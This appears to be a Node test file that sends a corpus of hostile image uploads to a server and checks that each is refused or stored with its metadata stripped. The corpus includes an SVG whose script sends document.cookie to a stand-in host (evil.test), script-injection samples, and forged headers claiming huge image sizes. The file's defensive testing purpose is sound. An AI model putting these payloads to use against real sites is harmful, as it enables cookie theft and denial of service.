// A corpus of hostile uploads, made here byte by byte: each is refused or stored clean, none leaves a
// file behind on refusal, and the server keeps answering.
import assert from "node:assert/strict";
import { readdirSync } from "node:fs";
import { join, relative } from "node:path";
import { after, before, describe, it } from "node:test";
import { crc32, deflateSync } from "node:zlib";
import { upload, paths } from "@kolibo/protocol";
import sharp from "sharp";
import {
  BASE,
  bearer,
  dialects,
  jpeg,
  newUser,
  snapshot,
  startApp,
  type Json,
  type TestApp,
} from "../test/harness.ts";

/**
 * Builds the multipart body by hand, so the file's bytes, name and declared type can contradict
 * each other. Name and type default to the protocol's own values, which lets a case send the wrong
 * kind of bytes under an ordinary label.
 */
function form(bytes: Uint8Array, fileName: string = upload.fileName, type: string = upload.fileMediaType) {
  const b = "hostile-boundary";
  return {
    payload: Buffer.concat([
      Buffer.from(
        `--${b}\r\ncontent-disposition: form-data; name="${upload.textPartName}"\r\n\r\n${upload.textPartValue}\r\n` +
          `--${b}\r\ncontent-disposition: form-data; name="${upload.filePartName}"; filename="${fileName}"\r\n` +
          `content-type: ${type}\r\n\r\n`,
      ),
      Buffer.from(bytes),
      Buffer.from(`\r\n--${b}--\r\n`),
    ]),
    headers: { "content-type": `multipart/form-data; boundary=${b}` },
  };
}

/**
 * The length field counts the data alone, while the checksum covers type and data together. With 4
 * bytes each for length, type and checksum, an empty chunk takes 12 bytes, which withPngText
 * relies on.
 */
function pngChunk(type: string, data: Buffer): Buffer {
  const head = Buffer.alloc(4);
  head.writeUInt32BE(data.length);
  const body = Buffer.concat([Buffer.from(type, "latin1"), data]);
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(crc32(body));
  return Buffer.concat([head, body, crc]);
}

/** A well-formed PNG (valid CRCs) whose header claims the given size; the pixel data is one row. */
function pngClaiming(width: number, height: number): Buffer {
  const ihdr = Buffer.alloc(13);
  ihdr.writeUInt32BE(width, 0);
  ihdr.writeUInt32BE(height, 4);
  // Eight bits a channel and three channels, so the row of pixel data needs one filter byte and 3
  // bytes a pixel. That row stops at 1000 pixels, 3001 bytes, so claiming a width of 4294967295
  // does not make the test allocate it.
  ihdr.set([8, 2, 0, 0, 0], 8);
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    pngChunk("IHDR", ihdr),
    pngChunk("IDAT", deflateSync(Buffer.alloc(1 + Math.min(width, 1000) * 3))),
    pngChunk("IEND", Buffer.alloc(0)),
  ]);
}

/** A WebP holding an extended header (VP8X) with the given canvas size and nothing else. */
function webpClaiming(width: number, height: number): Buffer {
  const vp8x = Buffer.alloc(18);
  vp8x.write("VP8X", 0, "latin1");
  vp8x.writeUInt32LE(10, 4);
  // Each side is stored less one in three bytes, so 16777216 is written as 16777215, the largest
  // value the field can hold.
  vp8x.writeUIntLE(width - 1, 12, 3);
  vp8x.writeUIntLE(height - 1, 15, 3);
  const riff = Buffer.alloc(12);
  riff.write("RIFF", 0, "latin1");
  // The size counts what follows it: 4 bytes for the WEBP tag and 18 for the chunk, 22 in all.
  riff.writeUInt32LE(4 + vp8x.length, 4);
  riff.write("WEBP", 8, "latin1");
  return Buffer.concat([riff, vp8x]);
}

/** A lossless WebP bitstream header claiming the given size, followed by junk. */
function webpLosslessClaiming(width: number, height: number): Buffer {
  const bits = Buffer.alloc(5);
  bits[0] = 0x2f;
  // Width and height are packed as 14 bits each, both less one: 16384 becomes 16383, which fills
  // its 14 bits, so this is the largest size the format can claim. The final shift by zero keeps
  // the number unsigned, as writeUInt32LE refuses negative values.
  bits.writeUInt32LE(((width - 1) | ((height - 1) << 14)) >>> 0, 1);
  const data = Buffer.concat([bits, Buffer.alloc(64, 0x55)]);
  const chunk = Buffer.alloc(8);
  chunk.write("VP8L", 0, "latin1");
  chunk.writeUInt32LE(data.length, 4);
  const riff = Buffer.alloc(12);
  riff.write("RIFF", 0, "latin1");
  riff.writeUInt32LE(4 + 8 + data.length, 4);
  riff.write("WEBP", 8, "latin1");
  return Buffer.concat([riff, chunk, data]);
}

/** A real JPEG whose frame header (SOF0) is rewritten to claim the given size. */
function jpegClaiming(real: Buffer, width: number, height: number): Buffer {
  // Works on a copy, because the same real JPEG goes into other cases unchanged.
  const out = Buffer.from(real);
  const sof = out.indexOf(Buffer.from([0xff, 0xc0]));
  assert.ok(sof > 0, "the fixture has a baseline frame header");
  // Two bytes of marker, two of length and one of sample precision come before the height, hence
  // offset 5; the width follows at 7. Both fields are 16 bits wide, so a claim can go no higher
  // than 65535.
  out.writeUInt16BE(height, sof + 5);
  out.writeUInt16BE(width, sof + 7);
  return out;
}

/** Inserts a JPEG comment segment right after the start-of-image marker. */
function withJpegComment(real: Buffer, text: string): Buffer {
  const body = Buffer.from(text);
  const seg = Buffer.alloc(4);
  seg.set([0xff, 0xfe]);
  // A segment's length includes its own two bytes but not the marker: the 14 bytes of
  // "comment-secret" are written as 16.
  seg.writeUInt16BE(body.length + 2, 2);
  return Buffer.concat([real.subarray(0, 2), seg, body, real.subarray(2)]);
}

/** Inserts a PNG text chunk before IEND. */
function withPngText(png: Buffer, keyword: string, text: string): Buffer {
  // IEND carries no data, so it is the last 12 bytes of the file; this holds only for a PNG with
  // nothing appended after it.
  const end = png.length - 12;
  return Buffer.concat([
    png.subarray(0, end),
    pngChunk("tEXt", Buffer.from(`${keyword}\0${text}`, "latin1")),
    png.subarray(end),
  ]);
}

const XMP =
  '<x:xmpmeta xmlns:x="adobe:ns:meta/"><rdf:RDF xmlns:rdf="http://www.w3.org/1999/02/22-rdf-syntax-ns#">' +
  '<rdf:Description xmlns:dc="http://purl.org/dc/elements/1.1/"><dc:creator>xmp-secret-creator</dc:creator>' +
  "</rdf:Description></rdf:RDF></x:xmpmeta>";

/**
 * Random grain compresses badly, so even these small pictures give files long enough to be cut at
 * 700 bytes, or 2000 bytes before the end of the form, and still hold picture data.
 */
const noise = (width: number, height: number) =>
  sharp({
    create: {
      width,
      height,
      channels: 3,
      background: "#808080",
      noise: { type: "gaussian", mean: 128, sigma: 40 },
    },
  });

/** Every file under dir, relative to it. */
function filesUnder(dir: string): string[] {
  const out: string[] = [];
  const walk = (d: string) => {
    for (const e of readdirSync(d, { withFileTypes: true })) {
      const p = join(d, e.name);
      if (e.isDirectory()) walk(p);
      else out.push(relative(dir, p));
    }
  };
  walk(dir);
  // Sorted so that two listings can be compared with deepEqual, whatever order the directory was
  // read in.
  return out.sort();
}

for (const d of await dialects()) {
  describe(`hostile uploads on ${d.name}`, { skip: d.skip }, () => {
    let t: TestApp;
    let signed: Record<string, string>;
    // Both tests share this one server, so each compares with a state taken at its own start
    // instead of expecting an empty store. The upload limit is set far above what they send, so
    // that no case is answered with 429 in place of its own status.
    before(async () => {
      t = await startApp(d.name, { uploadLimitPerMinute: 100000 });
      signed = bearer((await newUser()).idToken);
    });
    after(async () => {
      await t.close();
    });

    const send = async (req: { payload: Buffer; headers: Record<string, string> }) => {
      const res = await t.app.inject({
        method: "POST",
        url: paths.uploadImage,
        payload: req.payload,
        headers: { ...req.headers, ...signed },
      });
      return { status: res.statusCode, json: res.json() as Json, type: res.headers["content-type"] };
    };
    const pictureFiles = () => filesUnder(t.config.dataDir).filter((f) => f.startsWith("media"));

    it("refuses each hostile file with a clear 4xx and leaves no row or file behind", async () => {
      const real = await noise(200, 150).jpeg({ quality: 90 }).toBuffer();
      const png = await noise(32, 32).png().toBuffer();
      const frames = [await noise(32, 32).png().toBuffer(), await jpeg(32, 32, "#ff0000")];
      const gif = await sharp(frames, { join: { animated: true } })
        .gif({ loop: 0, delay: [100, 100] })
        .toBuffer();
      // Guards the fixture: if the join produced a single frame, the animated GIF case would no
      // longer test what it says.
      assert.equal((await sharp(gif, { animated: true }).metadata()).pages, 2, "the GIF is animated");
      const svg = Buffer.from(
        '<?xml version="1.0"?><svg xmlns="http://www.w3.org/2000/svg" width="100" height="100" onload="alert(1)">' +
          '<script type="text/javascript">fetch("//evil.test/?c="+document.cookie)</script>' +
          '<rect width="100" height="100" fill="red"/></svg>',
      );
      const goodPart = form(real).payload;
      // The last 2000 bytes include the closing boundary, so the form itself never ends. That is
      // why this case expects 400 from the form parsing, where a truncated picture in a whole form
      // expects 422.
      const cut = goodPart.subarray(0, goodPart.length - 2000);
      const bad = "The picture could not be read";
      const notPicture = "The file is not a JPEG, PNG or WebP picture";
      // The status tells which step refused: 415 when the bytes are no accepted format, whatever
      // the name or declared type says; 422 when the format is recognised but the picture is
      // unreadable or its size is not allowed; 413 for size in bytes; 400 for the form. 12000 x
      // 12000 is within the limit for each side, yet its 144 million pixels are too many. The
      // broken CRC is that of the header chunk: 8 bytes of signature, 8 of length and type and 13
      // of data put it at byte 29.
      const cases: [string, { payload: Buffer; headers: Record<string, string> }, number, string?][] = [
        ["zero bytes", form(Buffer.alloc(0)), 415, notPicture],
        ["text named .png", form(Buffer.from("just some text\n"), "photo.png", "image/png"), 415, notPicture],
        ["HTML named .jpg", form(Buffer.from("<html><script>alert(1)</script>"), "x.jpg"), 415, notPicture],
        ["a truncated JPEG", form(real.subarray(0, Math.floor(real.length * 0.6))), 422, bad],
        ["a JPEG cut after its header", form(real.subarray(0, 700)), 422],
        [
          "a PNG claiming 100000 x 100000 (valid CRC)",
          form(pngClaiming(100000, 100000)),
          422,
          "The picture must be between 16 and 12000 pixels on each side (this one is 100000 by 100000)",
        ],
        ["a PNG claiming 12000 x 12000 (too many pixels)", form(pngClaiming(12000, 12000)), 422],
        ["a PNG claiming 4294967295 x 1", form(pngClaiming(0xffffffff, 1)), 422],
        ["a PNG claiming 0 x 0", form(pngClaiming(0, 0)), 422],
        ["a PNG with a broken CRC", form(Buffer.from(png).fill(0, 29, 33)), 422],
        ["a JPEG frame claiming 65000 x 65000", form(jpegClaiming(real, 65000, 65000)), 422],
        ["a WebP header claiming 16777216 x 16777216", form(webpClaiming(2 ** 24, 2 ** 24)), 422],
        ["a lossless WebP claiming 16384 x 16384", form(webpLosslessClaiming(16384, 16384)), 422],
        ["an animated GIF", form(gif, "anim.gif", "image/gif"), 415, notPicture],
        ["an SVG with script", form(svg, "x.svg", "image/svg+xml"), 415, notPicture],
        ["an SVG named .jpg", form(svg), 415, notPicture],
        [
          "a file over the size cap",
          form(Buffer.concat([real, Buffer.alloc(t.config.maxUploadBytes + 1)])),
          413,
          "The request is too large",
        ],
        [
          "a form cut off in the middle of the file",
          { payload: cut, headers: form(real).headers },
          400,
          "Malformed multipart form",
        ],
      ];
      const before = await snapshot(t);
      // Lists the whole data directory and not just the pictures, so a partial or temporary file
      // left elsewhere in it would show up too.
      const filesBefore = filesUnder(t.config.dataDir);
      for (const [what, req, status, message] of cases) {
        const r = await send(req);
        assert.equal(r.status, status, `${what}: ${JSON.stringify(r.json)}`);
        assert.equal(r.type, "application/json; charset=utf-8", what);
        assert.equal(typeof r.json.error?.message, "string", what);
        if (message) assert.equal(r.json.error.message, message, what);
        // An answer may carry a null downloadURL or leave the field out, as a refusal before the
        // upload handler might; an address is what must not appear.
        assert.equal(r.json.downloadURL ?? null, null, what);
      }
      assert.equal(await snapshot(t), before, "no row was added");
      assert.deepEqual(filesUnder(t.config.dataDir), filesBefore, "no file was left behind");
      // still serving: a plain picture goes through
      assert.equal((await t.app.inject({ method: "POST", url: paths.ping })).statusCode, 200);
      // The same signed account sends this one, so the refusals before it have not locked the
      // caller out either.
      assert.equal((await send(form(await jpeg(32, 32)))).status, 200);
    });

    it("stores tagged pictures clean: no EXIF, GPS, ICC, XMP, comments or trailing data survive", async () => {
      const gps = {
        IFD0: { Copyright: "exif-secret-owner", Artist: "exif-secret-artist" },
        IFD3: {
          GPSLatitudeRef: "N",
          GPSLatitude: "48/1 51/1 2400/100",
          GPSLongitudeRef: "E",
          GPSLongitude: "2/1 17/1 4000/100",
        },
      };
      const gpsJpeg = await noise(64, 48).jpeg().withExif(gps).withXmp(XMP).withIccProfile("p3").toBuffer();
      const tagged = await sharp(gpsJpeg).metadata();
      // Without this the checks below could pass on a picture that had nothing to strip.
      assert.ok(tagged.exif && tagged.xmp && tagged.icc, "the fixture carries EXIF, XMP and ICC");
      // EXIF may be written in either byte order, so the tag that points at the GPS block is
      // looked for both ways round.
      const gpsPointer = (b: Buffer) =>
        b.includes(Buffer.from([0x88, 0x25])) || b.includes(Buffer.from([0x25, 0x88]));
      assert.ok(gpsPointer(tagged.exif!), "the fixture's EXIF points at GPS data");

      const frames = [await noise(32, 32).png().toBuffer(), await jpeg(32, 32, "#00ff00")];
      const animatedWebp = await sharp(frames, { join: { animated: true } })
        .webp({ loop: 0, delay: [100, 100] })
        .toBuffer();
      // The third entry lists the texts that must not appear in the served bytes. The animated
      // WebP has none, since what matters there is that a single frame comes out.
      const cases: [string, Buffer, string[]][] = [
        ["a JPEG with GPS EXIF, XMP and an ICC profile", gpsJpeg, ["exif-secret", "xmp-secret"]],
        [
          "a JPEG with a comment and a script appended",
          Buffer.concat([
            withJpegComment(await noise(40, 40).jpeg().toBuffer(), "comment-secret"),
            Buffer.from("<script>alert('appended-secret')</script>"),
          ]),
          ["comment-secret", "appended-secret"],
        ],
        [
          "a PNG with a text chunk",
          withPngText(await noise(40, 40).png().toBuffer(), "Comment", "png-text-secret"),
          ["png-text-secret"],
        ],
        [
          "a WebP with EXIF and XMP",
          await noise(40, 40).webp().withExif(gps).withXmp(XMP).toBuffer(),
          ["exif-secret", "xmp-secret"],
        ],
        ["an animated WebP", animatedWebp, []],
      ];
      const stored = pictureFiles().length;
      for (const [what, bytes, secrets] of cases) {
        const r = await send(form(bytes));
        assert.equal(r.status, 200, `${what}: ${JSON.stringify(r.json)}`);
        // Fetches the picture as a client would, so the checks cover the bytes actually served.
        const file = await t.app.inject({
          method: "GET",
          url: r.json.downloadURL.slice(BASE.length),
        });
        assert.equal(file.statusCode, 200, what);
        const served = file.rawPayload;
        const meta = await sharp(served, { animated: true }).metadata();
        assert.equal(meta.format, "jpeg", what);
        // A still JPEG may report no page count at all, which is read as one.
        assert.equal(meta.pages ?? 1, 1, `${what}: one frame`);
        for (const key of ["exif", "icc", "xmp", "iptc", "comments"] as const)
          assert.equal(
            (meta as unknown as Record<string, unknown>)[key],
            undefined,
            `${what}: ${key} survived`,
          );
        // The raw bytes are searched as well as the parsed metadata, because text appended after
        // the end of the image would not show up as a metadata field.
        assert.ok(!served.includes(Buffer.from("Exif\0\0")), `${what}: an EXIF segment survived`);
        for (const s of secrets) assert.ok(!served.includes(Buffer.from(s)), `${what}: "${s}" survived`);
      }
      // The count rises by exactly one for each case, so neither the original upload nor the
      // second frame of the animation is kept as a file of its own.
      assert.equal(pictureFiles().length, stored + cases.length, "one stored file per accepted upload");
    });
  });
}
